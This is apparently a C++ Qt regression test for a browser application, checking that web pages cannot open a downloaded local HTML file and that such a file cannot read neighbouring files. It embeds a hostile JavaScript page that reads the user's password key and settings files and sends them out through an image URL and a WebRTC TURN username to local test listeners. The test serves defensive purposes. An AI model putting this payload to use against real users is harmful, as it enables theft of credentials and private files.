#include "browser_fixture.h"
#include "gui_test_main.h"
#include <app/engine_switches.h>
#include <browser/popup_window.h>

#include <QDir>
#include <QFile>
#include <QHostAddress>
#include <QNetworkDatagram>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QUdpSocket>
#include <QWebEngineContextMenuRequest>
#include <QWebEnginePage>

using namespace Qt::StringLiterals;
using orvika::browser::PopupWindow;
using orvika::testing::Browser;
using orvika::testing::kPageTimeoutMs;
using orvika::testing::LocalTestSite;
using orvika::testing::loadAndWait;
using orvika::testing::Response;

namespace {

// A home folder as the user has it: the key file and the settings beside a page that a
// hostile site had the user download. The page reads both and sends them out, by a WebRTC
// TURN user name to a UDP listener and by an image's address to the web; its title says
// whether it could read them.
struct HostileHome
{
    HostileHome(quint16 listenerPort, const QUrl& webLeak)
    {
        QDir root(folder.path());
        root.mkpath(u"Downloads"_s);
        root.mkpath(u".local/share/orvika"_s);
        root.mkpath(u".config/orvika"_s);
        write(u".local/share/orvika/password.key"_s, "secret-key-bytes");
        write(u".config/orvika/orvika.ini"_s, "[main]\r\npassword=v1:protected\r\n");
        const QByteArray page = QByteArrayLiteral(R"html(<!doctype html><title>opened</title><script>
function read(path) {
  try { const x = new XMLHttpRequest(); x.open('GET', path, false); x.send(); return x.responseText; }
  catch (e) { return ''; }
}
const stolen = read('../.local/share/orvika/password.key') + '|' + read('../.config/orvika/orvika.ini');
const unread = stolen === '|';
document.title = unread ? 'blocked…' : 'read…';
new Image().src = 'WEB_LEAK?d=' + encodeURIComponent(stolen);
try {
  const pc = new RTCPeerConnection({iceTransportPolicy: 'relay', iceServers: [{
    urls: 'turn:127.0.0.1:UDP_PORT?transport=udp', username: unread ? 'probe' : stolen.slice(0, 100),
    credential: 'x'}]});
  pc.createDataChannel('out');
  pc.onicegatheringstatechange = () => {
    if (pc.iceGatheringState === 'complete') document.title = unread ? 'blocked' : 'read';
  };
  pc.createOffer().then(offer => pc.setLocalDescription(offer));
} catch (e) { document.title = unread ? 'blocked' : 'read'; }
</script>)html")
                                    .replace("UDP_PORT", QByteArray::number(listenerPort))
                                    .replace("WEB_LEAK", webLeak.toEncoded());
        write(u"Downloads/offer.html"_s, page);
    }

    void write(const QString& path, const QByteArray& bytes) const
    {
        QFile file(QDir(folder.path()).filePath(path));
        if (file.open(QIODevice::WriteOnly))
            file.write(bytes);
    }

    QUrl downloadedPage() const { return QUrl::fromLocalFile(QDir(folder.path()).filePath(u"Downloads/offer.html"_s)); }

    QTemporaryDir folder;
};

// Every address the pane and its separate windows showed, and every separate window.
struct ShownAddresses
{
    explicit ShownAddresses(Browser& browser)
    {
        watch(browser.pane->page());
        QObject::connect(browser.pane, &orvika::browser::BrowserPane::popupOpened, browser.pane,
                         [this](PopupWindow* popup) {
                             ++popups;
                             watch(popup->page());
                         });
    }

    void watch(QWebEnginePage* page)
    {
        QObject::connect(page, &QWebEnginePage::urlChanged, page, [this](const QUrl& url) { addresses.append(url); });
    }

    bool anyLocal() const
    {
        return std::any_of(addresses.begin(), addresses.end(), [](const QUrl& url) { return url.isLocalFile(); });
    }

    QList<QUrl> addresses;
    int popups = 0;
};

} // namespace

class LocalFilesTest final : public QObject
{
    Q_OBJECT

    LocalTestSite m_site;
    QUdpSocket m_listener;

    int datagrams()
    {
        int count = 0;
        while (m_listener.hasPendingDatagrams()) {
            m_listener.receiveDatagram();
            ++count;
        }
        return count;
    }

private slots:
    void initTestCase()
    {
        QVERIFY(m_site.start());
        QVERIFY(m_listener.bind(QHostAddress::LocalHost, 0));
    }

    void init()
    {
        m_site.clearRequests();
        datagrams();
    }

    // A page of another site leads to the downloaded page in every way it has; none of them
    // opens it, in the pane or in a window of the program, and nothing goes out.
    void webPageNeverOpensLocalFile_data()
    {
        QTest::addColumn<QString>("way");
        QTest::newRow("a link") << u"link"_s;
        QTest::newRow("a link for a new window") << u"newWindowLink"_s;
        QTest::newRow("window.open") << u"windowOpen"_s;
        QTest::newRow("a redirect") << u"redirect"_s;
        QTest::newRow("the engine's menu: open the link in a new window") << u"menu"_s;
    }

    void webPageNeverOpensLocalFile()
    {
        QFETCH(QString, way);
        const HostileHome home(m_listener.localPort(), m_site.url(u"/leak"_s));
        const QString file = home.downloadedPage().toString();
        m_site.setHandler(u"/to-file"_s,
                          [file](const orvika::testing::Request&) { return Response::redirect(file, 302); });
        m_site.setPage(u"/hostile/"_s,
                       uR"html(<!doctype html><body style="margin:0">
<a id="link" href="%1" style="display:block;height:100px">offer</a>
<a id="newWindowLink" href="%1" target="_blank">offer</a>
<button id="windowOpen" onclick="window.open('%1')">offer</button>
<a id="redirect" href="/to-file">offer</a></body>)html"_s.arg(file)
                           .toUtf8());
        m_site.setPage(u"/after/"_s, "<!doctype html><title>after</title>");

        Browser browser(m_site);
        ShownAddresses shown(browser);
        QVERIFY(loadAndWait(*browser.pane, m_site.url(u"/hostile/"_s)));
        QVERIFY(browser.focusPage());
        if (way == u"menu"_s) {
            QMenu* menu = browser.openMenuAt({20, 20});
            QVERIFY(menu);
            QCOMPARE(browser.pane->lastContextMenuRequest()->linkUrl(), home.downloadedPage());
            browser.pane->triggerPageAction(QWebEnginePage::OpenLinkInNewWindow);
            menu->close();
        } else {
            // A user's click: the engine lets a page open a window only then.
            const QVariant box = browser.read(
                u"const r = document.getElementById('%1').getBoundingClientRect(); return [r.x + 5, r.y + 5];"_s.arg(
                    way));
            const QVariantList at = box.toList();
            QVERIFY2(at.size() == 2, qPrintable(box.toString()));
            QTest::mouseClick(browser.pageWidget(), Qt::LeftButton, {}, QPoint(at[0].toInt(), at[1].toInt()));
        }
        // What the hostile step set off has reached the program before a later page of the
        // pane has loaded.
        if (way == u"redirect"_s)
            QTRY_VERIFY_WITH_TIMEOUT(!m_site.requestsFor(u"/to-file"_s).isEmpty(), kPageTimeoutMs);
        QVERIFY(loadAndWait(*browser.pane, m_site.url(u"/after/"_s)));

        QVERIFY2(!shown.anyLocal(), qPrintable(QUrl::toStringList(shown.addresses).join(u' ')));
        QCOMPARE(shown.popups, 0);
        QCOMPARE(datagrams(), 0);
        QVERIFY(m_site.requestsFor(u"/leak"_s).isEmpty());
    }

    // Should a local file's page be shown all the same, by the profile of the program's pages,
    // it reads no other file and reaches no listener.
    void localPageOfTheProfileReadsNoFile()
    {
        const HostileHome home(m_listener.localPort(), m_site.url(u"/leak"_s));
        Browser browser(m_site);
        QWebEnginePage page(browser.profile.get());
        page.load(home.downloadedPage());
        QTRY_VERIFY_WITH_TIMEOUT(page.title().endsWith(u'…'), kPageTimeoutMs);
        QCOMPARE(page.title(), u"blocked…"_s);
        // WebRTC gives up on a TURN server that never answers only after its retries.
        QTRY_COMPARE_WITH_TIMEOUT(page.title(), u"blocked"_s, 4 * kPageTimeoutMs);
        QVERIFY(m_site.requestsFor(u"/leak"_s).isEmpty());
        // Not even the probe's TURN request: the program's engine switches keep WebRTC's UDP
        // to a proxy, and there is none.
        QCOMPARE(datagrams(), 0);
    }
};

ORVIKA_GUI_TEST_MAIN_WITH_ENGINE_SWITCHES(LocalFilesTest)
#include "tst_local_files.moc"
